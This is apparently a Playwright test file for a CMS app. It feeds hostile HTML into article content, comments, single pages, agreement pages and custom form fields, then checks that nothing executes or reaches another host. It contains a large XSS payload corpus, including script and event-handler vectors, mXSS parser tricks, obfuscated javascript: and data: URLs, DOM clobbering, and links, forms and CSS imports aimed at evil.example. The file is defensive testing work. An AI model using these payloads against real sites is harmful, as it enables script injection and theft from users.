/**
 * Server HTML is hostile until shown otherwise. Every place that draws it (an archive's content,
 * comments, single pages, agreements, custom form values) gets a corpus of script vectors and
 * link-scheme variants; every link, map and form in it is tapped. Nothing may run, no request
 * may reach another host, and the app's window stays on the app.
 */
import { test, expect, loginByPassword, openApp, shot, skipPrivacyPrompt, top } from './fixtures'
import type { BrowserContext, Page, Route } from '@playwright/test'

const push = (page: Page, url: string) => page.evaluate((u) => window.__kx!.nav.push(u), url)
const PWN = 'window.__pwned=1;alert(1)'

/** The known classes of script vectors: tags, handlers, parser confusion, URIs in odd places, clobbering. */
const SCRIPT_VECTORS = [
  `<script>${PWN}</script>`,
  `<img src=x onerror="${PWN}">`,
  `<IMG SRC=x OnErRoR=${PWN}>`,
  `<svg onload="${PWN}"><script>${PWN}</script></svg>`,
  `<svg><animate onbegin="${PWN}" attributeName=x dur=1s></animate></svg>`,
  `<svg><a xlink:href="javascript:${PWN}"><text y=20>svg-link</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${PWN}">`,
  `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`,
  `<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=${PWN}>">`,
  `<template><script>${PWN}</script></template>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<iframe src="javascript:parent.__pwned=1"></iframe>`,
  `<object data="javascript:${PWN}"></object>`,
  `<embed src="javascript:${PWN}">`,
  `<details open ontoggle="${PWN}"><summary>d</summary></details>`,
  `<body onload="${PWN}">`,
  `<input autofocus onfocus="${PWN}">`,
  `<xss id=x tabindex=1 onfocusin="${PWN}" autofocus>x</xss>`,
  `<video><source onerror="${PWN}"></video>`,
  `<audio src=x onerror="${PWN}"></audio>`,
  `<video poster="javascript:${PWN}"></video>`,
  `<marquee onstart="${PWN}">m</marquee>`,
  `<div style="background:url(javascript:${PWN})">bg</div>`,
  `<p style="background-image:url(https://evil.example/t.png)">bg2</p>`,
  `<p style="width:expression(${PWN})">ie</p>`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${PWN}'/>">`,
  `<img srcset="https://evil.example/a.png 1x">`,
  `<style>@import "https://evil.example/x.css"; body{display:none}</style>`,
  `<link rel=stylesheet href="https://evil.example/x.css">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example/meta">`,
  `<base href="https://evil.example/">`,
  `<button formaction="javascript:${PWN}">fa</button>`,
  `<isindex action="javascript:${PWN}" type=image>`,
  `<a href="#" onclick="${PWN}">onclick-link</a>`,
  `<img src="x\` \`<script>${PWN}</script>"\` \`>`,
  `<div id="__kx">clobber</div><img name="getElementById"><form name="cookie"></form>`,
  `<a href="#p" target="_top" ping="https://evil.example/ping">ping-link</a>`,
]

/** Addresses that are scripts, data, another host in disguise, or bare outside hosts. */
const LINK_VARIANTS = [
  `javascript:${PWN}`,
  `JaVaScRiPt:${PWN}`,
  `java&#x09;script:${PWN}`,
  `java&#10;script:${PWN}`,
  `&#106;&#97;&#118;&#97;script:${PWN}`,
  `&#x01;javascript:${PWN}`,
  `javascript&colon;${PWN}`,
  ` \tjavascript:${PWN}`,
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox(1)',
  'VBScript:msgbox(1)',
  '//evil.example/x',
  'HTTPS://evil.example/y',
  '/\\evil.example/z',
  '\\\\evil.example/w',
  '/&#x09;/evil.example/t',
  'https:evil.example/v',
  'http://evil.example/u',
  ' https://evil.example/s',
  'https://evil.example@127.0.0.1/at',
]

const LINKS = LINK_VARIANTS.map((href, i) => `<a href="${href.replace(/"/g, '&quot;')}">恶意链接${i}</a>`).join(' ')
const MAP = `<img src="/assets/addons/cms/img/banner-2.svg" usemap="#m" width="300" height="120" alt="map"><map name="m"><area shape="rect" coords="0,0,300,120" href="https://evil.example/area"></map>`
const FORM = `<form action="https://evil.example/form" method="post"><input name="q" value="1"><button>提交表单</button><input type="submit" value="发送"></form>`
// Some vectors swallow what follows them (an unclosed raw-text element): the links come first.
const CORPUS = `<p>正文开始</p><p>${LINKS}</p>${MAP}${FORM}<p>正文结束</p>${SCRIPT_VECTORS.join('\n')}`

interface Watch {
  dialogs: string[]
  outside: string[]
  popups: string[]
}

/** Records dialogs, requests to other hosts (answered here, never sent) and new windows. */
async function watch(page: Page, context: BrowserContext): Promise<Watch> {
  const w: Watch = { dialogs: [], outside: [], popups: [] }
  page.on('dialog', (d) => {
    w.dialogs.push(d.message())
    void d.dismiss()
  })
  context.on('page', (p) => w.popups.push(p.url()))
  await context.route(
    (url) => url.hostname !== '127.0.0.1',
    (route) => {
      w.outside.push(route.request().url())
      return route.abort()
    },
  )
  return w
}

/** No file host: relative addresses are the app's own, as when the configuration names none. */
async function noFileHost(page: Page) {
  await page.route('**/addons/cms/api.common/init**', async (route) => {
    const res = await route.fetch()
    const body = await res.json()
    body.data.upload = { ...(body.data.upload ?? {}), cdnurl: '' }
    await route.fulfill({ response: res, json: body })
  })
}

const answer = (route: Route, data: unknown) => route.fulfill({ json: { code: 1, msg: '', data } })

/** Taps every link-like thing in the rich text of the page on top, then clicks the rest by script. */
async function pressEverything(page: Page, scope: string) {
  const rich = page.locator(`${scope} .kx-richtext`)
  await expect(rich.first()).toBeVisible()
  const links = rich.locator('a, area, button, img[usemap], input')
  const n = await links.count()
  for (let i = 0; i < n; i++) {
    const el = links.nth(i)
    if (await el.isVisible()) {
      await el.scrollIntoViewIfNeeded()
      await el.tap({ timeout: 2_000 }).catch(() => {})
    }
  }
  // Whatever is hidden or too small to tap gets a click of its own, and forms a submit.
  await page.evaluate((sel) => {
    for (const root of document.querySelectorAll(sel)) {
      for (const el of root.querySelectorAll<HTMLElement>('*')) el.click()
      for (const f of root.querySelectorAll('form')) f.requestSubmit?.()
    }
  }, `${scope} .kx-richtext`)
  // A dialog the app might show for another site: none may come, but give it the time to.
  await page.waitForTimeout(300)
}

async function expectNothingEscaped(page: Page, w: Watch, origin: string) {
  expect(w.dialogs).toEqual([])
  expect(await page.evaluate(() => (window as Window & { __pwned?: unknown }).__pwned)).toBeUndefined()
  expect(await page.evaluate(() => typeof window.__kx?.nav)).toBe('object')
  expect(w.outside).toEqual([])
  expect(w.popups).toEqual([])
  expect(new URL(page.url()).origin).toBe(origin)
  // The app's own question before another site: it never comes for rich text.
  await expect(page.getByRole('dialog').filter({ hasText: 'evil.example' })).toHaveCount(0)
  await expect(page.locator(top('pages/webview/webview'))).toHaveCount(0)
}

test.describe('hostile HTML', () => {
  let w: Watch
  let origin: string

  test.beforeEach(async ({ page, context, baseURL }) => {
    origin = new URL(baseURL!).origin
    w = await watch(page, context)
    await skipPrivacyPrompt(page)
    await noFileHost(page)
  })

  test('in an archive’s content', async ({ page }) => {
    await page.route('**/addons/cms/api.archives/detail', async (route) => {
      const res = await route.fetch()
      const body = await res.json()
      body.data.archivesInfo.content = CORPUS
      await route.fulfill({ response: res, json: body })
    })
    await openApp(page)
    await push(page, '/pages/article/detail?id=1')
    const scope = top('pages/article/detail')
    await expect(page.locator(scope).getByText('正文结束')).toBeVisible()
    await expect(
      page.locator(`${scope} .kx-richtext`).locator('map, area, form, script, iframe, object, embed, base, meta, link, [usemap]'),
    ).toHaveCount(0)
    await shot(page, 'hostile-article')
    await pressEverything(page, scope)
    await expectNothingEscaped(page, w, origin)
    // The page is still the one it was.
    await expect(page.locator(scope).getByText('正文开始')).toBeVisible()
  })

  test('in the comments of a product', async ({ page }) => {
    await page.route('**/addons/cms/api.archives/detail', async (route) => {
      const res = await route.fetch()
      const body = await res.json()
      const like = body.data.commentList?.[0] ?? { id: 1, user: { nickname: '访客', avatar: '' }, createtime: 0 }
      // One comment per vector, so that none hides another.
      body.data.commentList = [CORPUS, ...SCRIPT_VECTORS].map((content, i) => ({ ...like, id: 90000 + i, content }))
      await route.fulfill({ response: res, json: body })
    })
    await page.route('**/addons/cms/api.comment/index**', (route) => answer(route, { commentList: [] }))
    await openApp(page)
    await push(page, '/pages/product/detail?id=9')
    const scope = top('pages/product/detail')
    await expect(page.locator(scope).getByText('正文结束')).toBeVisible()
    await pressEverything(page, scope)
    await expectNothingEscaped(page, w, origin)
  })

  test('in a single page', async ({ page }) => {
    await page.route('**/addons/cms/api.page/detail**', (route) => answer(route, { pageInfo: { title: '单页', content: CORPUS } }))
    await openApp(page)
    await push(page, '/pages/page/detail?diyname=hostile')
    const scope = top('pages/page/detail')
    await expect(page.locator(scope).getByText('正文结束')).toBeVisible()
    await pressEverything(page, scope)
    await expectNothingEscaped(page, w, origin)
  })

  for (const [route, op] of [
    ['/pages/my/agreement', 'api.my/agreement'],
    ['/pages/my/aboutus', 'api.my/aboutus'],
  ] as const) {
    test(`in the agreement page ${route}`, async ({ page }) => {
      await page.route(`**/addons/cms/${op}**`, (r) => answer(r, { pageInfo: { title: '协议', content: CORPUS } }))
      await openApp(page)
      await push(page, route)
      const scope = top(route.slice(1))
      await expect(page.locator(scope).getByText('正文结束')).toBeVisible()
      await pressEverything(page, scope)
      await expectNothingEscaped(page, w, origin)
    })
  }

  test('in the values of a custom form entry', async ({ page }) => {
    const TEXT_VECTOR = `<img src=x onerror="${PWN}"><script>${PWN}</script>`
    await page.route('**/addons/cms/api.diyform/show**', (route) =>
      answer(route, {
        diydata: { status_text: TEXT_VECTOR },
        diyform: { title: '申报', isedit: 1 },
        fieldsList: [
          { name: 'intro', title: '说明', type: 'editor', value: CORPUS },
          { name: 'who', title: '申报人', type: 'string', value: TEXT_VECTOR },
          { name: 'note', title: '备注', type: 'text', value: LINKS },
          { name: 'kind', title: '类别', type: 'radio', value: 'x', content_list: { x: TEXT_VECTOR } },
          { name: 'pic', title: '照片', type: 'image', value: `javascript:${PWN}` },
          { name: 'doc', title: '附件', type: 'file', value: `javascript:${PWN}` },
          { name: 'docs', title: '材料', type: 'files', value: '//evil.example/a.pdf,HTTPS://evil.example/b.pdf' },
          {
            name: 'table',
            title: '表',
            type: 'array',
            value: { [TEXT_VECTOR]: TEXT_VECTOR },
            setting: { key: '<b>k</b>', value: '<i>v</i>' },
          },
          ...SCRIPT_VECTORS.map((value, i) => ({ name: `v${i}`, title: `字段${i}`, type: 'editor', value })),
        ],
      }),
    )
    await loginByPassword(page, '13800000001')
    await openApp(page)
    await push(page, '/pages/diyform/detail?id=1&diyname=apply')
    const scope = top('pages/diyform/detail')
    await expect(page.locator(scope).getByText('正文结束')).toBeVisible()
    // Text fields show the markup as text.
    await expect(page.locator(scope).locator('[data-field="who"]')).toContainText('<img src=x onerror=')
    await pressEverything(page, scope)
    // A script as a file does nothing; a file on another site is not fetched: the app asks first, naming the host.
    await page
      .locator(scope)
      .getByRole('button', { name: /^下载附件/ })
      .tap()
    for (const b of await page
      .locator(scope)
      .getByRole('button', { name: /^下载材料/ })
      .all()) {
      await b.tap()
      const question = page.getByRole('dialog').filter({ hasText: 'evil.example' })
      await expect(question).toBeVisible()
      await question.getByRole('button', { name: '取消' }).tap()
      await expect(question).toBeHidden()
    }
    await page
      .locator(scope)
      .getByRole('button', { name: /^查看照片/ })
      .tap()
      .catch(() => {})
    await page.waitForTimeout(300)
    await shot(page, 'hostile-diyform')
    await expectNothingEscaped(page, w, origin)
  })
})
